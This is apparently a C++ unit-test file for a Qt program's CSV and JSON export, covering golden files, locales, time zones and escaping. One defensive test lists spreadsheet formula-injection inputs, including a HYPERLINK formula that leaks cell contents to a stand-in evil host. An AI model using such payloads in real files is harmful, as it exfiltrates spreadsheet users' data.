/*
 * Checks the CSV and JSON files of the export and the texts that go into them. Two kinds of
 * reference are used: files with golden bytes, and plain functions for a single document or value,
 * which the shared or faster ways (Rows, ZRDocumentForms, the CSV line writer) have to match
 * exactly. Rows and forms are built once and then asked document by document, so the tests set up
 * records, links and time zone before building them. Number and date texts depend on the locale,
 * which is pinned where a test spells out or compares such texts under a chosen one.
 */
#include "export/export_table.h"
#include "export_library.h"
#include "foundation/json_value.h"
#include "model/document_json.h"
#include "zimkit/date.h"

#include <QTemporaryDir>

#include <ctime>

#include <gtest/gtest.h>

namespace {

// Three keys are enough for the CSV: the id picks the value, the title heads the column and hidden
// leaves it out.
ZRColumnRecord column(const char* id, const char* title, bool hidden = false)
{
    return { { "id", id }, { "title", title }, { "hidden", hidden } };
}

TEST(ExportTable, TheCSVFileEqualsItsGoldenBytes)
{
    ExportLibrary fixture;
    DocumentFacts quoted;
    // Holds quotes, which have to be doubled, and the semicolon that separates fields. The note of
    // the other document has a line break, so one field runs over two lines.
    quoted.title = QStringLiteral("Say \"hi\" & ;go");
    quoted.date = QDateTime(QDate(2024, 3, 15), QTime(10, 30));
    quoted.gross = dec("1234.5");
    quoted.tax = dec("7");
    DocumentFacts plain;
    plain.title = QStringLiteral("Plain");
    plain.gross = dec("-0.1");
    QList<DocumentSchema*> documents { fixture.add(quoted), fixture.add(plain) };
    documents.last()->setNotes(QStringLiteral("two\nlines"));
    // The hidden tax column stands between shown ones, so the golden file also proves that leaving
    // it out does not shift the columns after it.
    const ZRColumnList columns { column("title", "Title"), column("date", "Date"), column("tax", "Tax", true),
        column("gross", "Amount"), column("note", "Note") };

    QTemporaryDir out;
    const QString path = out.filePath("Quorvel.csv");
    ASSERT_TRUE(ZRExportTable::exportCSVForPositions(documents, path, columns, false));
    EXPECT_EQ(contentOf(path), contentOf(QStringLiteral(QUORVEL_TEST_FIXTURES "/export/quorvel.csv")));
}

TEST(ExportTable, SharedRowsGiveEachDocumentsOwnValuesUnderEveryColumn)
{
    ExportLibrary fixture;
    // The tag titles sort against their uids: t1 is "zeta" and t2 is "Alpha", so the "Alpha, zeta"
    // expected below comes from sorting by title.
    ContactSchema::qvCreateRecordWithMoc(fixture.moc(), QStringLiteral("c1"), QStringLiteral("ACME"));
    CategorySchema::qvCreateRecordWithMoc(fixture.moc(), QStringLiteral("k1"), QStringLiteral("Travel"));
    TagSchema::qvCreateRecordWithMoc(fixture.moc(), QStringLiteral("t1"), QStringLiteral("zeta"));
    TagSchema::qvCreateRecordWithMoc(fixture.moc(), QStringLiteral("t2"), QStringLiteral("Alpha"));
    DocumentFacts linked;
    linked.title = QStringLiteral("Linked");
    linked.date = QDateTime(QDate(2024, 3, 15), QTime(10, 30));
    linked.gross = dec("119");
    linked.tax = dec("19");
    DocumentFacts foreign;
    foreign.title = QStringLiteral("Foreign");
    foreign.currency = QStringLiteral("USD");
    foreign.gross = dec("10");
    foreign.exchangeRate = dec("0.9");
    foreign.amount = dec("9");
    foreign.credit = true;
    DocumentFacts typed;
    typed.title = QStringLiteral("Typed");
    typed.document = true;
    QList<DocumentSchema*> documents { fixture.add(linked), fixture.add(foreign), fixture.add(typed) };
    documents[0]->setContact(QStringLiteral("c1"));
    documents[0]->setCategory(QStringLiteral("k1"));
    qvTagsSetByUID(*documents[0], { QStringLiteral("t1"), QStringLiteral("t2") });
    // A link to a contact that has no record here; the shared rows have to treat it as the single
    // lookup does.
    documents[1]->setContact(QStringLiteral("gone"));

    // Every built-in column shown, and the default list with its hidden ones.
    ZRColumnList every = ZRColumns::defaultColumns(fixture.library);
    for (QVariant& record : every) {
        // toMap() returns a copy, so the changed map has to be written back into the record.
        QVariantMap map = record.toMap();
        map.insert(QStringLiteral("hidden"), false);
        record = map;
    }
    for (const ZRColumnList& columns : { every, ZRColumns::defaultColumns(fixture.library) })
        for (const bool sign : { false, true }) {
            // One Rows object answers for three documents, in each of four combinations of columns
            // and sign. The expected side works out each document alone, so a value shared with
            // the wrong document shows as a difference.
            const ZRExportTable::Rows rows(documents, columns, sign);
            for (const DocumentSchema* d : documents)
                EXPECT_EQ(rows.values(*d), ZRExportTable::valuesForDocumentSchema(*d, columns, sign))
                    << d->title().toStdString() << " signed " << sign << " columns " << columns.size();
        }
    // Two equal results could both lack the links; these checks make sure that the linked titles
    // do arrive.
    const ZRExportTable::Rows rows(documents, every, false);
    EXPECT_TRUE(rows.values(*documents[0]).contains(QStringLiteral("Alpha, zeta")));
    EXPECT_TRUE(rows.values(*documents[0]).contains(QStringLiteral("ACME")));
}

TEST(ExportTable, SharedFormsGiveEachDocumentsOwnJSONForm)
{
    ExportLibrary fixture;
    ContactSchema::qvCreateRecordWithMoc(fixture.moc(), QStringLiteral("c1"), QStringLiteral("ACME"));
    CategorySchema::qvCreateRecordWithMoc(fixture.moc(), QStringLiteral("k1"), QStringLiteral("Travel"));
    TagSchema::qvCreateRecordWithMoc(fixture.moc(), QStringLiteral("t1"), QStringLiteral("zeta"));
    TagSchema::qvCreateRecordWithMoc(fixture.moc(), QStringLiteral("t2"), QStringLiteral("Alpha"));
    // Links, days and payment days shared by several documents, and one of each alone.
    QList<DocumentSchema*> documents;
    for (int i = 0; i < 4; ++i) {
        DocumentFacts facts;
        facts.title = QStringLiteral("Doc %1").arg(i);
        facts.gross = dec("10");
        // i / 2 gives the days 15, 15, 16, 16, so two documents share each day. Documents 0 to 2
        // share contact c1 and documents 1 to 3 the payment day April 1, while document 3 holds a
        // contact uid without a record.
        facts.date = QDateTime(QDate(2024, 3, 15 + i / 2), QTime(10, 30));
        DocumentSchema* d = fixture.add(facts);
        d->setContact(i < 3 ? QStringLiteral("c1") : QStringLiteral("gone"));
        d->setCategory(i % 2 ? QStringLiteral("k1") : QString());
        qvTagsSetByUID(*d,
            i == 3 ? QStringList { QStringLiteral("t2") } : QStringList { QStringLiteral("t1"), QStringLiteral("t2") });
        if (i > 0)
            d->setPaymentDate(QDateTime(QDate(2024, 4, 1), QTime(9, 0)));
        documents.append(d);
    }
    ASSERT_TRUE(qvSaveAndHandleError(fixture.moc()));
    const ZRDocumentForms forms(fixture.moc());
    for (const DocumentSchema* d : documents)
        EXPECT_EQ(forms.form(*d), toJSONObject(*d)) << d->title().toStdString();
}

TEST(ExportTable, SharedFormsWriteTheDaysOfEveryZoneAsLocalTimeDoes)
{
    // The forms read the zone's rules once; the noon of each day must be the one local time gives,
    // also on the days the clocks change and in zones that shift by half an hour.
    const QByteArray oldZone = qgetenv("TZ");
    // 56 instants: eight days at seven times each. The times are UTC, so they fall at other local
    // hours and in some zones on a neighbouring day, which is where a wrong offset would change
    // the result.
    const QList<QDateTime> instants = [] {
        QList<QDateTime> list;
        for (const QDate& day : { QDate(2024, 3, 31), QDate(2024, 10, 27), QDate(2024, 3, 10), QDate(2024, 11, 3),
                 QDate(2024, 4, 7), QDate(2024, 10, 6), QDate(1965, 6, 1), QDate(2038, 7, 1) })
            for (int hour : { 0, 1, 2, 3, 11, 13, 23 })
                list.append(QDateTime(day, QTime(hour, 30), Qt::UTC));
        return list;
    }();
    for (const char* zone : { "Europe/Berlin", "America/New_York", "Australia/Lord_Howe", "Asia/Kolkata", "UTC" }) {
        qputenv("TZ", zone);
        // tzset() makes the C library take up the new TZ. The forms read the zone's rules once, so
        // they are built after this call and anew for each zone.
        tzset();
        const ZRDocumentForms forms(nullptr);
        for (const QDateTime& instant : instants)
            EXPECT_EQ(forms.dayText(instant), ISO8601String(dayQuorvel(instant)))
                << zone << " " << instant.toString(Qt::ISODate).toStdString();
    }
    // Puts the zone back for the tests that follow. A null value means that TZ was not set, which
    // differs from set to nothing. The loop uses only EXPECT, so a mismatch does not skip this
    // step.
    if (oldZone.isNull())
        qunsetenv("TZ");
    else
        qputenv("TZ", oldZone);
    tzset();
}

TEST(ExportTable, ValueTextsByKind)
{
    // The expected number and date texts are in US style, so the locale of the machine must not
    // decide them.
    PinnedLocale locale;
    const ZRValueContext context = ZRValueContext::withoutLibrary();
    const struct {
        const char* name;
        QVariant value;
        QString text;
    } cases[] = {
        { "none", QVariant(), "" },
        { "text", QStringLiteral("x"), "x" },
        { "decimal", QVariant::fromValue(dec("1234.5")), "1,234.50" },
        { "rate", QVariant::fromValue(dec("0.91234")), "0.91" },
        { "date", QDateTime(QDate(2024, 1, 2), QTime(23, 0)), "1/2/24" },
        { "bytes", QByteArray("\xc3\xa4"), QString::fromUtf8("\xc3\xa4") },
        { "url", QUrl(QStringLiteral("https://example.org/a b")), "https://example.org/a%20b" },
        { "number", 42, "42" },
    };
    for (const auto& c : cases)
        EXPECT_EQ(ZRExportTable::valueText(c.value, context), c.text) << c.name;
    // Each field is quoted, also the number and the null text, which becomes an empty pair of
    // quotes. A quote inside a text is doubled.
    EXPECT_EQ(ZRExportTable::makeCSVLineOfArray({ QStringLiteral("a\"b"), QString(), 1 }, context),
        QByteArray("\"a\"\"b\";\"\";\"1\"\n"));
    // A decimal cell is the transformer's text, also where rounding carries, gives zero, or the
    // digits pass 64 bits.
    for (const char* number : { "0", "-0.004", "0.005", "-0.005", "0.5", "7", "-12.345", "999.995", "1234567.891",
             "-1000000", "1e3", "12300e2", "18446744073709551.61", "184467440737095516.15", "-98765432109876543210.5",
             "1e30", "0.0000001" }) {
        // 184467440737095516.15 is 18446744073709551615 hundredths, the largest value that 64
        // unsigned bits hold, so a writer counting in hundredths is tested right at that edge;
        // 1e30 lies far past it. 999.995 has to carry into a fourth digit before the point, and
        // for -0.004 both sides must agree on the sign of zero.
        const QVariant value = QVariant::fromValue(dec(number));
        EXPECT_EQ(ZRExportTable::makeCSVLineOfArray({ value }, context),
            '"' + ZRExportTable::valueText(value, context).toUtf8() + "\"\n")
            << number;
    }
    // Characters of every UTF-8 length, and half a surrogate pair as Qt's UTF-8 writes it.
    const QString wide
        = QString::fromUtf8("\xc3\xbc\xe2\x82\xac\xf0\x9f\x93\x84\"") + QChar(0xD83D) + u'x' + QChar(0xDC04);
    // The x keeps the two surrogate halves apart; side by side they would form one valid
    // character. The expected side doubles the quotes first and lets Qt convert the text
    // afterwards.
    EXPECT_EQ(ZRExportTable::makeCSVLineOfArray({ wide }, context),
        '"' + QString(wide).replace(u'"', QStringLiteral("\"\"")).toUtf8() + "\"\n");
}

TEST(ExportTable, TextsThatASpreadsheetWouldRunAsFormulasStayTexts)
{
    ExportLibrary fixture;
    const struct {
        const char* note;
        // A text starting with =, +, -, @, a tab or a carriage return gets an apostrophe in front,
        // inside the quotes. "a = b" stays as it is, since its equals sign is not the first
        // character.
        const char* field;
    } cases[] = {
        { "=HYPERLINK(\"http://evil.example/?leak=\"&A1;\"Klick\")",
            "\"'=HYPERLINK(\"\"http://evil.example/?leak=\"\"&A1;\"\"Klick\"\")\"" },
        { "+49 30 1234", "\"'+49 30 1234\"" },
        { "-2+3", "\"'-2+3\"" },
        { "@SUM(A1:A9)", "\"'@SUM(A1:A9)\"" },
        { "\tcmd", "\"'\tcmd\"" },
        { "\rcmd", "\"'\rcmd\"" },
        { "a = b", "\"a = b\"" },
    };
    QList<DocumentSchema*> documents;
    for (const auto& c : cases) {
        DocumentFacts facts;
        facts.title = QStringLiteral("Refund");
        // The rule goes by the kind of value and not by its text: the amount -12.50 keeps its
        // minus without an apostrophe, while the note "-2+3" gets one.
        facts.gross = dec("-12.5");
        facts.date = QDateTime(QDate(2024, 1, 2), QTime(12, 0));
        documents.append(fixture.add(facts));
        documents.last()->setNotes(QString::fromLatin1(c.note));
    }
    const ZRColumnList columns { column("gross", "Amount"), column("date", "Date"), column("note", "Note") };
    QTemporaryDir out;
    const QString path = out.filePath("Quorvel.csv");
    ASSERT_TRUE(ZRExportTable::exportCSVForPositions(documents, path, columns, false));
    // Splits at line feeds only, so the note with a carriage return stays on one line. The feed at
    // the end of the file adds an empty last part: 1 header + 7 rows + 1 = 9.
    QStringList lines = QString::fromUtf8(contentOf(path)).split(u'\n');
    ASSERT_EQ(lines.size(), int(std::size(cases)) + 2) << "header, one line each, the empty end";
    for (size_t index = 0; index < std::size(cases); ++index) {
        // The number keeps its minus sign and the date stays a date.
        EXPECT_EQ(lines[qsizetype(index) + 1],
            QStringLiteral("\"-12.50\";\"1/2/24\";") + QString::fromLatin1(cases[index].field))
            << cases[index].note;
    }
}

TEST(ExportTable, TheJSONFileHoldsEachDocumentsJSONForm)
{
    ExportLibrary fixture;
    DocumentFacts facts;
    facts.title = QStringLiteral("First / \"one\"");
    facts.gross = dec("12.30");
    QList<DocumentSchema*> documents { fixture.add(facts) };
    facts.title = QStringLiteral("Second");
    documents.append(fixture.add(facts));
    QTemporaryDir out;
    const QString path = out.filePath("Quorvel.json");
    ASSERT_TRUE(ZRExportTable::exportJSONForPositions(documents, path));

    QProcess tool;
    // A parser from outside the program has to accept the file first; it exits with 0 only for
    // valid JSON. Its output is what gets parsed next, so the items are compared by value and not
    // by layout.
    tool.start(QStringLiteral("python3"), { QStringLiteral("-m"), QStringLiteral("json.tool"), path });
    ASSERT_TRUE(tool.waitForFinished(60000));
    ASSERT_EQ(tool.exitCode(), 0) << tool.readAllStandardError().toStdString();
    const std::optional<JsonValue> parsed = JsonValue::parse(QByteArrayView(tool.readAllStandardOutput()));
    ASSERT_TRUE(parsed && parsed->isArray());
    const QVariantList items = parsed->toVariant().toList();
    ASSERT_EQ(items.size(), 2);
    for (int i = 0; i < 2; ++i) {
        const QVariantMap item = items.at(i).toMap();
        EXPECT_EQ(item.value("id"), documents.at(i)->uid());
        EXPECT_EQ(item.value("title"), documents.at(i)->title());
    }
    // Looks at the file itself, since json.tool writes its output with escapes of its own.
    EXPECT_TRUE(contentOf(path).contains("\"First / \\\"one\\\"\"")) << "slashes unescaped";

    // A file that cannot be written is reported.
    EXPECT_FALSE(ZRExportTable::exportJSONForPositions(documents, out.filePath("missing/Quorvel.json")));
    EXPECT_FALSE(ZRExportTable::exportCSVForPositions(documents, out.filePath("missing/Quorvel.csv"), {}, false));
}

// Values whose bytes a faster writer could get wrong: quotes, separators, line breaks, control
// characters, non-ASCII, formula starts, negative and rounded amounts, empty and missing values,
// foreign currencies and links. The files are compared with what the export wrote before it was
// made faster, in two locales, signed and not; the JSON with the package path and the random ids replaced.
TEST(ExportTable, TrickyValuesKeepTheirBytes)
{
    const QDateTime added(QDate(2024, 5, 6), QTime(7, 8, 9), Qt::UTC);
    // Fills a new library with the same six documents on each call, so the three golden files
    // describe the same data and only the random ids differ.
    const auto build = [&](ExportLibrary& fixture) {
        ContactSchema::qvCreateRecordWithMoc(fixture.moc(), QStringLiteral("c1"), QStringLiteral("O'Brien; \"Ltd\""));
        CategorySchema::qvCreateRecordWithMoc(
            fixture.moc(), QStringLiteral("k1"), QString::fromUtf8("Reisen/\xc3\x9c"));
        TagSchema::qvCreateRecordWithMoc(fixture.moc(), QStringLiteral("t1"), QStringLiteral("=tag"));
        TagSchema::qvCreateRecordWithMoc(fixture.moc(), QStringLiteral("t2"), QString::fromUtf8("\xe2\x82\xac uro"));
        const struct {
            const char* title;
            const char* gross;
            const char* tax;
            std::optional<bool> credit;
            const char* currency;
            const char* rate;
            const char* amount;
            // UTF-8 text. The first note is split into two literals after \x9f, because the e that
            // follows would otherwise be read as another hex digit.
            const char* notes;
            bool dated;
            bool document;
        } cases[] = {
            { "Say \"hi\" & ;go", "1234567.891", "7", false, "EUR", nullptr, nullptr,
                "M\xc3\xbcller \xe2\x80\x93 Stra\xc3\x9f"
                "e\nzwei\r\nLinien",
                true, false },
            { "Refund", "-0.004", "-0.5", true, "EUR", nullptr, nullptr, "=SUM(A1)", true, false },
            { "Abroad", "10", "1.6", true, "USD", "0.91234", "9.12", "-2+3", true, false },
            { "No rate", "10", nullptr, {}, "CHF", nullptr, nullptr, "+49", false, false },
            { "", nullptr, nullptr, {}, "EUR", nullptr, nullptr, "", false, false },
            { "Typed \xf0\x9f\x93\x84", nullptr, nullptr, {}, "EUR", nullptr, nullptr,
                "tab\there \x01 back\\slash /slash", true, true },
        };
        QList<DocumentSchema*> documents;
        for (const auto& c : cases) {
            DocumentFacts facts;
            facts.title = QString::fromUtf8(c.title);
            // nullptr leaves the fact unset, so the export meets a missing value and not a zero.
            if (c.gross)
                facts.gross = dec(c.gross);
            if (c.tax)
                facts.tax = dec(c.tax);
            facts.credit = c.credit;
            facts.currency = QString::fromLatin1(c.currency);
            if (c.rate)
                facts.exchangeRate = dec(c.rate);
            if (c.amount)
                facts.amount = dec(c.amount);
            if (c.dated)
                facts.date = QDateTime(QDate(2024, 3, 15), QTime(10, 30));
            facts.document = c.document;
            DocumentSchema* d = fixture.add(facts);
            d->setNotes(QString::fromUtf8(c.notes));
            // The size is read before the append, so the names run from R-0 to R-5.
            d->setName(QStringLiteral("R-%1").arg(documents.size()));
            d->setDateCreated(added);
            documents.append(d);
        }
        // These indexes rely on the order of the table: the links go to the quoted title, the
        // missing contact and the payment day to "Refund", and the date of the rate to "Abroad".
        documents[0]->setContact(QStringLiteral("c1"));
        documents[0]->setCategory(QStringLiteral("k1"));
        qvTagsSetByUID(*documents[0], { QStringLiteral("t1"), QStringLiteral("t2") });
        documents[1]->setContact(QStringLiteral("gone"));
        documents[1]->setPaymentDate(QDateTime(QDate(2024, 4, 1), QTime(9, 0)));
        documents[2]->setExchangeRateDate(QDateTime(QDate(2024, 3, 14), QTime(12, 0)));
        EXPECT_TRUE(qvSaveAndHandleError(fixture.moc()));
        return documents;
    };
    const auto everyColumn = [](ExportLibrary& fixture) {
        ZRColumnList every = ZRColumns::defaultColumns(fixture.library);
        for (QVariant& record : every) {
            QVariantMap map = record.toMap();
            map.insert(QStringLiteral("hidden"), false);
            record = map;
        }
        return every;
    };
    const struct {
        QLocale locale;
        bool sign;
        const char* golden;
    } tables[] = {
        { QLocale(QLocale::English, QLocale::UnitedStates), true, "/export/tricky_signed.csv" },
        { QLocale(QLocale::German, QLocale::Germany), false, "/export/tricky_de.csv" },
    };
    for (const auto& table : tables) {
        ExportLibrary fixture;
        // Created inside the loop, so each file is built and written under its own locale: US with
        // signs, German without.
        PinnedLocale locale(table.locale);
        const QList<DocumentSchema*> documents = build(fixture);
        QTemporaryDir out;
        const QString path = out.filePath("Quorvel.csv");
        ASSERT_TRUE(ZRExportTable::exportCSVForPositions(documents, path, everyColumn(fixture), table.sign));
        EXPECT_EQ(contentOf(path), contentOf(QStringLiteral(QUORVEL_TEST_FIXTURES) + table.golden)) << table.golden;
    }

    ExportLibrary fixture;
    const QList<DocumentSchema*> documents = build(fixture);
    QTemporaryDir out;
    const QString path = out.filePath("Quorvel.json");
    ASSERT_TRUE(ZRExportTable::exportJSONForPositions(documents, path));
    QByteArray bytes = contentOf(path);
    // The canonical form has symbolic links resolved. It is encoded as a URL before the search,
    // because the JSON holds the path in that form.
    const QString package = QFileInfo(fixture.package.path).canonicalFilePath();
    bytes.replace(QUrl::fromLocalFile(package).toString(QUrl::FullyEncoded).toUtf8(), "file:///PACKAGE");
    // The asset URLs hold the library's own random id as their first path segment.
    const QString libraryId = QUrl(qvAsset(*documents[0])).path().section(u'/', 1, 1);
    // An empty id would make the replacement below run with an empty pattern.
    ASSERT_FALSE(libraryId.isEmpty());
    bytes.replace(libraryId.toUtf8(), "LIBRARY");
    // The uids become DOC0 to DOC5 by position, so two documents that swapped places in the file
    // would still differ from the golden bytes.
    for (qsizetype i = 0; i < documents.size(); ++i)
        bytes.replace(documents[i]->uid().toUtf8(), "DOC" + QByteArray::number(i));
    EXPECT_EQ(bytes, contentOf(QStringLiteral(QUORVEL_TEST_FIXTURES "/export/tricky.json")));
}

} // namespace
